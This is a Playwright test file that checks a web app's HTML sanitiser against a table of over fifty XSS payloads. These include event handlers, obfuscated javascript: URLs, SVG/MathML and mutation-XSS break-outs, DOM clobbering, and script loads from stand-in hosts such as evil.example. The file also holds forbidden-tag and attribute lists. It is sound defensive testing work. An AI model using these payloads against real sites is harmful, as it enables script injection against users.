import type { Page } from '@playwright/test';
import { expect, test } from './support';
import { EVENTS, appReady, devSend, resetServer, topPage } from './support';

// Server HTML through the app's one sanitising view, in Chromium. The page's own
// Content-Security-Policy is bypassed here so that the sanitiser alone stands between each
// payload and the page: every payload tries to call alert() or set window.__xss.

test.use({ bypassCSP: true });

// The worker's dev server may hold what a test of another file left (faults, changed events).
test.beforeEach(async () => {
  await resetServer();
});

const X = 'window.__xss=1';

/** [name, payload]: each would run script, navigate, post, restyle or clobber without the sanitiser. */
const PAYLOADS: [string, string][] = [
  // scripts and event handlers
  ['script element', `<script>${X}</script>`],
  ['script with src', '<script src="https://evil.example/x.js"></script>'],
  ['img onerror', `<img src=x onerror="${X}">`],
  ['remote img onerror and onload', `<img src="https://img.example/a.png" onerror="${X}" onload="${X}">`],
  ['img onerror eval of its own attributes', '<img src=x:alert(alt) onerror=eval(src) alt=0>'],
  ['body onload', `<body onload="${X}">`],
  ['div onmouseover', `<div onmouseover="${X}">hover me</div>`],
  ['b onclick', `<b onclick="${X}">tap</b>`],
  ['unknown element with a handler', `<x-widget onclick="${X}">custom</x-widget>`],
  ['details ontoggle', `<details open ontoggle="${X}"><summary>s</summary>d</details>`],
  ['input autofocus onfocus', `<input autofocus onfocus="${X}">`],
  ['keygen autofocus onfocus', `<keygen autofocus onfocus="${X}">`],
  ['marquee onstart', `<marquee onstart="${X}">m</marquee>`],
  ['video source onerror', `<video><source onerror="${X}"></video>`],
  ['audio onerror', `<audio src=x onerror="${X}"></audio>`],
  ['frameset onload', `<frameset onload="${X}">`],
  ['handler in upper case', `<IMG SRC=x ONERROR="${X}">`],
  ['handler after a slash', `<img/src=x/onerror="${X}">`],
  // SVG and MathML
  ['svg onload', `<svg onload="${X}"></svg>`],
  ['svg script', `<svg><script>${X}</script></svg>`],
  ['svg link to javascript', '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">tap</text></a></svg>'],
  ['svg animate onbegin', `<svg><animate onbegin="${X}" attributeName="x" dur="1s"></animate></svg>`],
  [
    'svg set href to javascript',
    '<svg><a><set attributeName="href" to="javascript:alert(1)"></set><text y="20">tap</text></a></svg>',
  ],
  ['svg foreignObject', `<svg><foreignObject><img src=x onerror="${X}"></foreignObject></svg>`],
  [
    'svg use of a data document',
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${X}'/></svg>#x"></use></svg>`,
  ],
  ['svg style smuggling', `<svg><style>{font-family:'<iframe/onload=${X}>'}</style></svg>`],
  ['math href', '<math href="javascript:alert(1)">tap</math>'],
  ['math maction', '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">tap</maction></math>'],
  ['math mglyph style', `<math><mtext><table><mglyph><style><img src=x onerror="${X}">`],
  // javascript: in every spelling
  ['javascript link', '<a href="javascript:alert(1)">a</a>'],
  ['javascript mixed case', '<a href="JaVaScRiPt:alert(1)">a</a>'],
  ['javascript after spaces', '<a href="   javascript:alert(1)">a</a>'],
  ['javascript with a tab', '<a href="java\tscript:alert(1)">a</a>'],
  ['javascript with an entity tab', '<a href="java&#x09;script:alert(1)">a</a>'],
  ['javascript with an entity newline', '<a href="java&#10;script:alert(1)">a</a>'],
  ['javascript with an entity carriage return', '<a href="jav&#x0D;ascript:alert(1)">a</a>'],
  [
    'javascript as decimal entities',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">a</a>',
  ],
  [
    'javascript as padded entities',
    '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058alert(1)">a</a>',
  ],
  ['javascript with a named colon', '<a href="javascript&colon;alert(1)">a</a>'],
  ['javascript as hex entities', '<a href="&#x6A;&#x61;vascript&#x3A;alert(1)">a</a>'],
  ['javascript after a control character', '<a href="\u0001javascript:alert(1)">a</a>'],
  ['javascript comment trick', '<a href="javascript://%0aalert(1)">a</a>'],
  ['javascript in an unquoted attribute', '<a href=javascript:alert(1)>a</a>'],
  ['javascript in img src', '<img src="javascript:alert(1)">'],
  ['javascript in form action', '<form action="javascript:alert(1)"><input type=submit value=go></form>'],
  ['javascript in formaction', '<form><button formaction="javascript:alert(1)">go</button></form>'],
  ['javascript in isindex', '<isindex action="javascript:alert(1)" type="submit">'],
  // other schemes
  ['data: html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">a</a>'],
  ['data: svg image', `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${X}'/>">`],
  ['vbscript link', '<a href="vbscript:msgbox(1)">a</a>'],
  ['vbscript upper case', '<a href="VBScript:msgbox(1)">a</a>'],
  ['file link', '<a href="file:///etc/passwd">a</a>'],
  ['protocol-relative link', '<a href="//evil.example/x">a</a>'],
  ['relative path link', '<a href="/mobile/api/v1/members/logout">a</a>'],
  // frames, objects, documents
  ['iframe javascript', '<iframe src="javascript:alert(1)"></iframe>'],
  ['iframe srcdoc', `<iframe srcdoc="<script>parent.${X}</script>"></iframe>`],
  ['object data', '<object data="javascript:alert(1)"></object>'],
  ['object scriptlet', '<object type="text/x-scriptlet" data="https://evil.example/x.sct"></object>'],
  ['embed', '<embed src="javascript:alert(1)">'],
  ['base href', '<base href="javascript:alert(1)//"><a href="x">a</a>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['meta refresh elsewhere', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['template content', `<template><img src=x onerror="${X}"></template>`],
  // CSS overlays and style
  ['fixed overlay', '<div style="position:fixed;inset:0;z-index:99999;background:red">overlay</div>'],
  [
    'link as a full-screen overlay',
    '<a href="https://ok.example/" style="position:fixed;top:0;left:0;width:100vw;height:100vh">tap</a>',
  ],
  ['style element hiding the page', "<style>body{display:none}@import 'https://evil.example/x.css';</style>"],
  ['stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['css url javascript', '<div style="background:url(javascript:alert(1))">x</div>'],
  ['app class as an overlay', '<div class="ion-page nav-page nav-top">covers the app</div>'],
  ['open dialog', '<dialog open>over the page</dialog>'],
  ['popover', '<div popover id="p">over the page</div><button popovertarget="p">open</button>'],
  ['table background', '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>'],
  // DOM clobbering
  ['clobbering a test hook', '<a id="__appState" href="https://evil.example/">a</a><form name="__appTest"></form>'],
  ['clobbering document functions', '<img name="getElementById"><img name="querySelector"><form name="cookie"></form>'],
  ['clobbering through id and name', '<a id="location" name="location" href="https://evil.example/">a</a>'],
  ['clobbering the root element', '<div id="root">clobber</div>'],
  // mutation XSS classics
  ['noscript title break-out', `<noscript><p title="</noscript><img src=x onerror=${X}>"></noscript>`],
  ['svg p style break-out', `<svg></p><style><a id="</style><img src=1 onerror=${X}>">`],
  ['form math mglyph', `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${X}>`],
  ['xmp break-out', `<xmp><img src=x onerror=${X}></xmp>`],
  ['textarea break-out', `<textarea></textarea><img src=x onerror=${X}>`],
  ['title break-out', `<title><img src=x onerror=${X}></title>`],
  ['option style break-out', `<select><option><style></option></select><img src=x onerror=${X}></style>`],
  ['comment break-out', `<!--<img src="--><img src=x onerror=${X}//">`],
  ['cdata in html', `<![CDATA[><img src=x onerror=${X}>]]>`],
  // links that may stay, minus what they carry
  ['link with a handler', `<a href="mailto:help@example.com" onclick="${X}">mail</a>`],
  ['link with a ping and a download', '<a href="tel:+4930123" ping="https://evil.example/track" download>call</a>'],
  ['link opening in this page', '<a href="https://ok.example/" target="_self">here</a>'],
  ['link with user information', '<a href="https://user:secret@ok.example/">here</a>'],
  ['image srcset', '<img srcset="javascript:alert(1) 1x, https://evil.example/a.png 2x">'],
  ['data attributes', '<div data-x="1" data-action="logout">x</div>'],
];

const FORBIDDEN_TAGS = [
  'script',
  'style',
  'link',
  'meta',
  'base',
  'title',
  'noscript',
  'template',
  'iframe',
  'frame',
  'frameset',
  'object',
  'embed',
  'form',
  'input',
  'button',
  'select',
  'option',
  'textarea',
  'svg',
  'math',
  'dialog',
  'video',
  'audio',
  'source',
  'keygen',
  'isindex',
];
const FORBIDDEN_ATTRS = [
  'style',
  'id',
  'name',
  'class',
  'srcdoc',
  'srcset',
  'formaction',
  'action',
  'background',
  'ping',
  'download',
  'popover',
  'popovertarget',
  'autofocus',
  'xlink:href',
  'form',
];

interface Shown {
  problems: string[];
  links: string[];
}

/** Renders one payload, pokes every element it left, and lists what should not be there. */
async function showAndInspect(page: Page, html: string, images: boolean): Promise<Shown> {
  return page.evaluate(
    async ({ markup, withImages, tags, attrs }) => {
      await window.__appState.renderSafeHtml(markup, withImages);
      const box = document.querySelector('[data-testid="safe-html-probe"]')!;
      const problems: string[] = [];
      for (const el of Array.from(box.querySelectorAll('*'))) {
        const tag = el.tagName.toLowerCase();
        if (tags.includes(tag)) problems.push(`element <${tag}>`);
        for (const attr of Array.from(el.attributes)) {
          const name = attr.name.toLowerCase();
          if (name.startsWith('on')) problems.push(`handler ${name} on <${tag}>`);
          if (attrs.includes(name) || name.startsWith('data-')) problems.push(`attribute ${name} on <${tag}>`);
        }
        const href = el.getAttribute('href');
        if (
          href !== null &&
          !(tag === 'a' && (/^(?:https?:\/\/[^/@]+\/|mailto:|tel:)/.test(href) || /^[a-z][a-z0-9_-]*$/i.test(href)))
        ) {
          problems.push(`href ${JSON.stringify(href)} on <${tag}>`);
        }
        if (
          tag === 'a' &&
          href !== null &&
          (el.getAttribute('target') !== '_blank' || !/noopener/.test(el.getAttribute('rel') ?? ''))
        ) {
          problems.push(`link without target/rel: ${el.outerHTML}`);
        }
        const src = el.getAttribute('src');
        if (src !== null && !(tag === 'img' && /^https?:\/\/[^/@]+\//.test(src)))
          problems.push(`src ${JSON.stringify(src)} on <${tag}>`);
        const position = getComputedStyle(el).position;
        if (position === 'fixed' || position === 'absolute' || position === 'sticky')
          problems.push(`<${tag}> positioned ${position}`);
      }
      // Poke what is left as a user would: taps, hovers, focus.
      for (const el of Array.from(box.querySelectorAll('*'))) {
        for (const type of ['mouseover', 'mouseenter', 'focus', 'pointerdown'])
          el.dispatchEvent(new Event(type, { bubbles: true }));
        (el as HTMLElement).click?.();
      }
      // Every image left loads or fails before the effects are looked for.
      await Promise.all(
        Array.from(box.querySelectorAll('img')).map((img) => {
          img.loading = 'eager';
          if (img.complete) return undefined;
          return new Promise((done) => {
            img.addEventListener('load', done, { once: true });
            img.addEventListener('error', done, { once: true });
          });
        }),
      );
      if (
        typeof document.getElementById !== 'function' ||
        typeof window.__appState?.renderSafeHtml !== 'function' ||
        document.getElementById('root')?.tagName !== 'DIV'
      ) {
        problems.push('the page or its hooks were clobbered');
      }
      if (document.querySelector('base, meta[http-equiv]:not([http-equiv="Content-Security-Policy"])'))
        problems.push('a <base> or <meta> reached the page');
      return { problems, links: window.__safeHtmlLinks ?? [] };
    },
    { markup: html, withImages: images, tags: FORBIDDEN_TAGS, attrs: FORBIDDEN_ATTRS },
  );
}

/** Opens the app with dialogs recorded and outside hosts answered at once (they are never reached). */
async function openProbePage(page: Page): Promise<{ dialogs: string[]; stillSameDocument: () => Promise<boolean> }> {
  const dialogs: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  await page.route(/^https?:\/\/(?!127\.0\.0\.1)/, (route) => route.abort());
  await page.goto('/');
  await appReady(page);
  const origin = new URL(page.url()).origin;
  // A navigation of the app's document (a followed link, a refresh, a <base>) loses this mark.
  await page.evaluate(() => {
    (window as { __xss?: number; __sameDocument?: boolean }).__xss = 0;
    (window as { __sameDocument?: boolean }).__sameDocument = true;
  });
  const stillSameDocument = async () =>
    new URL(page.url()).origin === origin &&
    (await page.evaluate(() => (window as { __sameDocument?: boolean }).__sameDocument === true));
  return { dialogs, stillSameDocument };
}

test('the XSS payload table executes nothing and leaves no unsafe markup', async ({ page }) => {
  expect(PAYLOADS.length).toBeGreaterThanOrEqual(50);
  const { dialogs, stillSameDocument } = await openProbePage(page);

  // The harness sees script that runs: the same payload unsanitised sets the flag.
  await page.evaluate((x) => {
    const raw = document.createElement('div');
    raw.innerHTML = `<img src="/no-such-image.png" onerror="${x}">`;
    document.body.appendChild(raw);
  }, X);
  await expect.poll(() => page.evaluate(() => (window as { __xss?: number }).__xss)).toBe(1);
  await page.evaluate(() => {
    (window as { __xss?: number }).__xss = 0;
  });

  for (const [name, payload] of PAYLOADS) {
    for (const images of [false, true]) {
      const { problems } = await showAndInspect(page, payload, images);
      expect.soft(problems, `${name} (images ${images ? 'on' : 'off'})`).toEqual([]);
    }
  }
  // Everything at once, left in the page, as a long server text would be.
  const all = PAYLOADS.map(([, p]) => p).join('\n');
  const { problems } = await showAndInspect(page, all, true);
  expect(problems).toEqual([]);
  await expect(page.getByTestId('safe-html-probe')).toBeAttached();

  expect(await page.evaluate(() => (window as { __xss?: number }).__xss)).toBe(0);
  expect(dialogs).toEqual([]);
  expect(await stillSameDocument()).toBe(true);
});

test('images only on request, links kept safe and handed to the caller', async ({ page }) => {
  const { stillSameDocument } = await openProbePage(page);
  const html =
    '<p>Read <a href="https://u:p@example.com/terms?x=1">the terms</a>, mail <a href="mailto:help@example.com">us</a>, ' +
    'call <a href="tel:+4930123">here</a>, sign in by <a href="email">e-mail</a> or <a href="javascript:alert(1)">this</a>.</p>' +
    '<img src="https://files.example/logo.png" alt="logo" width="40"><img src="/local.png" alt="local">';

  const withoutImages = await page.evaluate((h) => window.__appState.renderSafeHtml(h, false), html);
  expect(withoutImages.html).not.toContain('<img');

  const withImages = await page.evaluate((h) => window.__appState.renderSafeHtml(h, true), html);
  const probe = page.getByTestId('safe-html-probe');
  await expect(probe.locator('img')).toHaveCount(1);
  await expect(probe.locator('img')).toHaveAttribute('src', 'https://files.example/logo.png');
  await expect(probe.locator('img')).toHaveAttribute('referrerpolicy', 'no-referrer');
  expect(withImages.html).toContain('width="40"');

  const links = probe.locator('a');
  await expect(links).toHaveCount(5);
  for (const i of [0, 1, 2, 3]) {
    await expect(links.nth(i)).toHaveAttribute('target', '_blank');
    await expect(links.nth(i)).toHaveAttribute('rel', 'noopener noreferrer nofollow');
  }
  await expect(links.nth(4)).not.toHaveAttribute('href');

  for (const i of [0, 1, 2, 3, 4]) await links.nth(i).click();
  expect(await page.evaluate(() => window.__safeHtmlLinks)).toEqual([
    'https://example.com/terms?x=1',
    'mailto:help@example.com',
    'tel:+4930123',
    'email',
  ]);
  expect(page.context().pages()).toHaveLength(1);
  expect(await stillSameDocument()).toBe(true);
});

test('the sign-in page shows hostile consent texts inert, and their links never leave the page', async ({ page }) => {
  await devSend('POST', '/__dev/series/events', { ids: [EVENTS.summit] });
  await devSend('PATCH', `/__dev/events/${EVENTS.summit}/config`, {
    login_settings: {
      enable_require_terms_before_login: true,
      login_consent_title: `<b onmouseover="${X}">Privacy</b><img src=x onerror="${X}"><svg onload="${X}"></svg>`,
      login_consent_description: `<div style="position:fixed;inset:0;z-index:9999;background:#000" id="root">Read</div><a href="javascript:${X}">this</a>`,
      login_consent_agree_text: 'I accept the <a href="https://example.com/terms" target="_self">terms</a>',
    },
  });
  const { dialogs, stillSameDocument } = await openProbePage(page);
  await expect(topPage(page)).toHaveAttribute('data-route', '/login_email');
  await expect(page.getByTestId('login-consent-title')).toHaveText('Privacy');
  const description = page.getByTestId('login-consent-description');
  await expect(description).toHaveText('Readthis');
  await expect(description.locator('[style], [id], a[href]')).toHaveCount(0);
  await page.getByTestId('login-consent-title').hover();
  await description.getByText('this').click();

  await page.getByRole('link', { name: 'terms' }).click();
  await expect(topPage(page)).toHaveAttribute('data-route', '/webview_page');
  expect(await page.evaluate(() => (window as { __xss?: number }).__xss)).toBe(0);
  expect(dialogs).toEqual([]);
  expect(await stillSameDocument()).toBe(true);
});
